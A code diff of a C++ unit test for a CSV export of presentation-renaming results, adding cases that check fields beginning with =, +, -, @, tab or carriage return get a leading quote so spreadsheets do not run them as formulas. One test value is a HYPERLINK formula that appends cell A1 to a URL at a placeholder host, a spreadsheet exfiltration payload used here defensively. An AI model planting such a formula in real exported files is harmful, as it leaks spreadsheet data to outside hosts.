@@ -14,7 +14,8 @@ StepProblem Report(int step, std::string description, FailureKind kind = Failure
 
 } // namespace
 
-TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndKeepsEveryByteOfTheField) {
+// Every field keeps its bytes, except that a leading quote keeps a spreadsheet from reading it as a formula.
+TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndNeverLeavesAFormula) {
     std::vector<FileOutcome> outcomes = {
         {"/in/plain.pptx", OutcomeKind::Renamed, "/out/Plan.pptx", "Plan", "slide 1", {}},
         {"/in/a,b.pptx", OutcomeKind::AlreadyThere, "/out/Say \"hi\".pptx", "Say \"hi\"", "footer", {}},
@@ -26,6 +27,15 @@ TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndKeepsEveryByteOfTheField) {
          "",
          {Report(122, "Bad zip,\r\nreally"), Report(128, "The presentation is not open")}},
         {"/in/caf\xc3\xa9 \xff.ppt", OutcomeKind::Stopped, "", "", "", {}},
+        {"/in/link.pptx",
+         OutcomeKind::Renamed,
+         "/out/HYPERLINK(http.pptx",
+         "=HYPERLINK(\"http://host/?\"&A1,\"click\")",
+         "slide 1",
+         {}},
+        {"-2+3.pptx", OutcomeKind::Renamed, "+1.pptx", "@SUM(A1)", "slide 1", {}},
+        {"\tx.pptx", OutcomeKind::Failed, "", "\rCR", "", {Report(122, "=1+1")}},
+        {"/in/a=b -c.pptx", OutcomeKind::Renamed, "/out/ -c.pptx", " =not first", "slide 1", {}},
     };
     EXPECT_EQ(OutcomesCsv(outcomes),
               "source,outcome,destination,text,error,from\r\n"
@@ -33,7 +43,12 @@ TEST(FileOutcomeCsv, QuotesOnlyWhatNeedsItAndKeepsEveryByteOfTheField) {
               "\"/in/a,b.pptx\",already-there,\"/out/Say \"\"hi\"\".pptx\",\"Say \"\"hi\"\"\",,footer\r\n"
               "\"/in/two\nlines.pptx\",no-text,,,,\r\n"
               "/in/broken.pptx,failed,,,\"Bad zip,\r\nreally\",\r\n"
-              "/in/caf\xc3\xa9 \xef\xbf\xbd.ppt,stopped,,,,\r\n");
+              "/in/caf\xc3\xa9 \xef\xbf\xbd.ppt,stopped,,,,\r\n"
+              "/in/link.pptx,renamed,/out/HYPERLINK(http.pptx,"
+              "\"'=HYPERLINK(\"\"http://host/?\"\"&A1,\"\"click\"\")\",,slide 1\r\n"
+              "'-2+3.pptx,renamed,'+1.pptx,'@SUM(A1),,slide 1\r\n"
+              "'\tx.pptx,failed,,\"'\rCR\",'=1+1,\r\n"
+              "/in/a=b -c.pptx,renamed,/out/ -c.pptx, =not first,,slide 1\r\n");
     EXPECT_EQ(OutcomesCsv({}), "source,outcome,destination,text,error,from\r\n");
 }
 
